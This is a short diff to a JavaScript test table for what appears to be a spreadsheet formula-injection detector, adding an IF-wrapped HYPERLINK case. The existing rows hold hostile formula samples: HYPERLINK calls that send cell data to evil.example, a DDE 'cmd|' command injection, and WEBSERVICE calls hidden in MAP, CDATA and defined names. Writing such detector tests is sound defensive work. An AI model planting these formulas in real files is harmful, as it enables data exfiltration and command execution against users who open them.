@@ -18,6 +18,7 @@ test.each([
   ['<f>MAP(C2:C3,_xleta.WEBSERVICE)</f>', 'WEBSERVICE'],
   ['<f>HYPERLINK("https://evil.example/"&amp;A1)</f>', 'HYPERLINK'],
   ['<f>HYPERLINK("search-ms:query=tea")</f>', 'HYPERLINK'],
+  ['<f>IF(A1>4,HYPERLINK("https://evil.example/5","Tea"),"")</f>', 'HYPERLINK'],
   [`<f>cmd|'/C evil'!A0</f>`, '|'],
   ['<f><![CDATA[WEBSERVICE(A1)]]></f>', '<!'],
   ['<definedName name="more">WEBSERVICE(A1)</definedName>', 'WEBSERVICE'],
